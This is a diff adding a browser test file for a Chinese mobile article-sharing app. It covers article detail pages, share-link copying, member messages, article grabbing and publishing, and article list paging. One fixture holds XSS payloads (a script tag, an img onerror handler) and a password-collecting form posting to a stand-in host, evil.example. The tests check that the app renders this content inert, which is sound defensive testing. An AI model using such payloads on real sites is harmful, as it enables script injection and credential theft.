@@ -1,0 +1,219 @@
+import { describe, expect, it } from 'vitest';
+import { appErrors, fixture, openApp, useBrowser } from './harness';
+
+useBrowser();
+
+const member = {
+  session_token: 'fixture-token',
+  userInfo: { id: 1001, mobile: '13800000000', uniid: 'u1001', nickname: '小扎' },
+};
+
+function sent(path: string) {
+  return fixture.requests().then((all) => all.filter((r) => r.path === path));
+}
+
+describe('the article detail', () => {
+  it('shows an article with its card and copies its share link and its Moments text', async () => {
+    const page = await openApp('chat/pages/article_detail/index?id=104&bind_type=1', { storage: member });
+    await page.context().grantPermissions(['clipboard-read', 'clipboard-write']);
+    const shown = page.locator('.page-frame:visible');
+    await expect.poll(() => shown.locator('.article__title').innerText()).toBe('早睡早起的十个小习惯（5）');
+    await expect.poll(() => shown.locator('.article__recommend-row').count()).toBe(4);
+    expect(await shown.locator('.article__card-name').innerText()).toBe('小扎');
+    await expect.poll(() => shown.locator('.article__qrcode').count()).toBe(1);
+    expect(await shown.locator('.article__content img.richImg').count()).toBe(1);
+
+    await shown.locator('.article__share').tap();
+    await page.locator('.van-share-sheet__option', { hasText: '微信好友(公众号)' }).tap();
+    await expect
+      .poll(() => page.locator('.van-toast__text').innerText())
+      .toBe('链接已复制，粘贴给好友即可分享');
+    expect(await page.evaluate(() => navigator.clipboard.readText())).toMatch(
+      /\/m\/chat\/pages\/article_detail\/index\?refer_id=1001&id=104&bind_type=1$/,
+    );
+    // The sheet stays open for another target.
+    expect(await page.locator('.van-share-sheet').isVisible()).toBe(true);
+    await page.locator('.van-share-sheet__cancel').tap();
+
+    // This article has no Moments text: nothing is copied and no copy is counted.
+    await shown.locator('.article__copy-open').tap();
+    expect(await shown.locator('.article__dialog-text').innerText()).toBe('早睡早起的十个小习惯（5）');
+    await shown.locator('.article__dialog-button').tap();
+    await expect.poll(() => page.locator('.van-toast__text').innerText()).toBe('描述为空');
+    await shown.locator('.article__dialog .article__close').tap();
+
+    await shown.locator('.article__recommend-row').first().tap();
+    const next = page.locator('.page-frame:visible');
+    await expect
+      .poll(() => next.locator('.article__title').innerText())
+      .toBe('春季养生，从一杯好茶开始（1）');
+    await next.locator('.article__copy-open').tap();
+    await next.locator('.article__dialog-button').tap();
+    await expect.poll(() => page.locator('.van-toast__text').innerText()).toBe('复制成功');
+    expect(await page.evaluate(() => navigator.clipboard.readText())).toBe(
+      '春季养生，从一杯好茶开始，分享给身边的朋友，一起过健康好生活。',
+    );
+    await expect
+      .poll(async () => (await sent('api/article/download')).map((r) => r.body))
+      .toEqual([expect.objectContaining({ id: 100, type: 1 })]);
+    expect(appErrors(page)).toEqual([]);
+  });
+
+  it('offers a message box for the member of a shared card after five seconds and sends once', async () => {
+    await fixture.answer('Api/User/infoByUniid', {
+      code: 200,
+      msg: 'ok',
+      data: {
+        id: 2002,
+        headimgurl: '/fixture-files/pic/sharer.svg',
+        nickname: '晴天',
+        mobile: '13900001111',
+      },
+    });
+    const page = await openApp('chat/pages/article_detail/index?id=101&uniid=u2002&refer_id=2002', {
+      storage: member,
+    });
+    const shown = page.locator('.page-frame:visible');
+    await expect.poll(() => shown.locator('.article__card-name').innerText()).toBe('晴天');
+    expect(await shown.locator('.article__message').count()).toBe(0);
+    await expect.poll(() => shown.locator('.article__message').count(), { timeout: 8000 }).toBe(1);
+
+    await shown.locator('.article__send').tap();
+    await expect.poll(() => page.locator('.van-toast__text').innerText()).toBe('请输入留言后发送');
+    await shown.locator('.article__message-text').fill('  想了解一下这款茶  ');
+    await fixture.delay('api/article/message', 400);
+    await shown.locator('.article__send').dispatchEvent('click');
+    await shown.locator('.article__send').dispatchEvent('click');
+    await expect.poll(() => shown.locator('.article__message').count()).toBe(0);
+    expect(await page.locator('.van-toast__text').innerText()).toBe('留言成功');
+    expect((await sent('api/article/message')).map((r) => r.body)).toEqual([
+      expect.objectContaining({ refer_id: 2002, content: '想了解一下这款茶', id: '101' }),
+    ]);
+    expect(appErrors(page)).toEqual([]);
+  }, 20000);
+
+  it('stops at an article the backend refuses', async () => {
+    await fixture.answer('api/article/detail', { code: 400, msg: '文章已下架' });
+    const page = await openApp('chat/pages/article_detail/index?id=999', { storage: member });
+    await expect.poll(() => page.locator('.van-toast__text').innerText()).toBe('文章已下架');
+    const paths = (await fixture.requests()).map((r) => r.path);
+    expect(paths).not.toContain('api/article/recommend');
+    expect(paths).not.toContain('Api/User/infoByUniid');
+    expect(appErrors(page)).toEqual([]);
+  });
+});
+
+describe('grabbing and publishing an article', () => {
+  const hostile = {
+    code: 200,
+    msg: 'ok',
+    data: {
+      title: '  冬日暖身汤  ',
+      content:
+        '<p>天冷了</p><script>window.hacked = 1</script><img src="/fixture-files/pic/soup.svg" onerror="window.hacked = 2">' +
+        '<form action="https://evil.example/"><input name="pwd"><button>领取</button></form>',
+      thumb: '/fixture-files/pic/soup-thumb.svg',
+      description: '冬天 喝一碗\n热汤',
+    },
+  };
+
+  it('grabs a link, shows its body inert, fills the form and publishes it once', async () => {
+    const page = await openApp('chat/pages/spider/add', { storage: member });
+    const shown = page.locator('.page-frame:visible');
+    await page.locator('.van-dialog__confirm').tap();
+    const drawer = page.locator('.article-drawer');
+    await expect.poll(() => drawer.isVisible()).toBe(true);
+
+    await drawer.locator('.article-drawer__done').tap();
+    await expect.poll(() => page.locator('.van-toast__text').innerText()).toBe('未编辑内容');
+    await drawer.locator('.article-drawer__grab').tap();
+    await expect.poll(() => page.locator('.van-toast__text').innerText()).toBe('请输入文章链接');
+    expect(await sent('api/Spider/index')).toHaveLength(0);
+
+    await fixture.answer('api/Spider/index', hostile);
+    await drawer.locator('.article-drawer__input').fill(' https://mp.example.com/s/abc ');
+    await drawer.locator('.article-drawer__grab').tap();
+    await expect.poll(() => drawer.locator('.article-drawer__body').innerText()).toContain('天冷了');
+    expect(await drawer.locator('.article-drawer__body').locator('script, form, input, button').count()).toBe(
+      0,
+    );
+    expect(await drawer.locator('.article-drawer__body img').getAttribute('onerror')).toBeNull();
+    expect((await sent('api/Spider/index'))[0]?.query.url).toBe('https://mp.example.com/s/abc');
+
+    await drawer.locator('.article-drawer__done').tap();
+    await page.locator('.van-dialog__confirm').tap();
+    await expect.poll(() => drawer.isVisible()).toBe(false);
+    expect(await shown.locator('.spider-add__input').inputValue()).toBe('冬日暖身汤');
+    expect(await shown.locator('.spider-add__desc').inputValue()).toBe('冬天喝一碗热汤');
+    expect(await shown.locator('.spider-add__picture').getAttribute('src')).toBe(
+      '/fixture-files/pic/soup-thumb.svg',
+    );
+
+    await fixture.delay('api/article/articleEdit', 400);
+    await shown.locator('.spider-add__publish').dispatchEvent('click');
+    await shown.locator('.spider-add__publish').dispatchEvent('click');
+    await expect.poll(() => page.locator('.van-toast__text').innerText()).toBe('发布成功，等待审核');
+    const published = await sent('api/article/articleEdit');
+    expect(published).toHaveLength(1);
+    expect(published[0]?.body).toMatchObject({
+      cate_id: '',
+      title: '冬日暖身汤',
+      desc: '冬天喝一碗热汤',
+      picture: '/fixture-files/pic/soup-thumb.svg',
+      content: hostile.data.content,
+    });
+    expect(await shown.locator('.spider-add__input').inputValue()).toBe('');
+    expect(await page.evaluate(() => (window as { hacked?: number }).hacked)).toBeUndefined();
+    expect(appErrors(page)).toEqual([]);
+  });
+
+  it('keeps the form when the backend refuses the article', async () => {
+    const page = await openApp('chat/pages/spider/add', { storage: member });
+    const shown = page.locator('.page-frame:visible');
+    await page.locator('.van-dialog__cancel').tap();
+    await shown.locator('.spider-add__publish').tap();
+    await expect.poll(() => page.locator('.van-toast__text').innerText()).toBe('请先填写标题');
+    await page.locator('.article-drawer').waitFor({ state: 'hidden' });
+    await shown.locator('.spider-add__row', { hasText: '软文详情' }).tap();
+    const drawer = page.locator('.article-drawer');
+    await drawer.locator('.article-drawer__input').fill('https://mp.example.com/s/abc');
+    await drawer.locator('.article-drawer__grab').tap();
+    await expect.poll(() => drawer.locator('.article-drawer__body').innerText()).toContain('萝卜排骨汤');
+    await drawer.locator('.article-drawer__done').tap();
+    await page.locator('.van-dialog__confirm').tap();
+    await fixture.answer('api/article/articleEdit', { code: 400, message: '标题含有敏感词' });
+    await shown.locator('.spider-add__publish').tap();
+    await expect.poll(() => page.locator('.van-toast__text').innerText()).toBe('标题含有敏感词');
+    expect(await shown.locator('.spider-add__input').inputValue()).toBe('冬日暖身汤：一锅萝卜排骨汤');
+    expect(appErrors(page)).toEqual([]);
+  });
+});
+
+describe('the member’s own articles', () => {
+  it('pages the articles of a category and deletes one', async () => {
+    const page = await openApp('chat/pages/spider/my_list', { storage: member });
+    const shown = page.locator('.page-frame:visible');
+    await expect.poll(() => shown.locator('.my-articles__row').count()).toBe(10);
+    const scroller = shown.locator('.my-articles__list');
+    await scroller.evaluate((el) => el.scrollTo(0, el.scrollHeight));
+    await expect.poll(() => shown.locator('.my-articles__row').count()).toBe(14);
+
+    await shown.locator('.my-articles__type', { hasText: '美食生活' }).tap();
+    await expect.poll(() => shown.locator('.my-articles__row').count()).toBe(4);
+    const pages = (await sent('api/article/article')).map((r) => [r.body.page, r.body.cate_id]);
+    expect(pages).toEqual([
+      [1, ''],
+      [2, ''],
+      [1, 2],
+    ]);
+
+    const first = shown.locator('.my-articles__row').first();
+    const title = await first.locator('.my-articles__title').innerText();
+    await first.locator('.my-articles__delete').tap();
+    await page.locator('.van-dialog__confirm').tap();
+    await expect.poll(() => page.locator('.van-toast__text').innerText()).toBe('删除成功');
+    await expect.poll(() => shown.locator('.my-articles__row').count()).toBe(3);
+    expect(await shown.locator('.my-articles__title').allInnerTexts()).not.toContain(title);
+    expect(appErrors(page)).toEqual([]);
+  });
+});
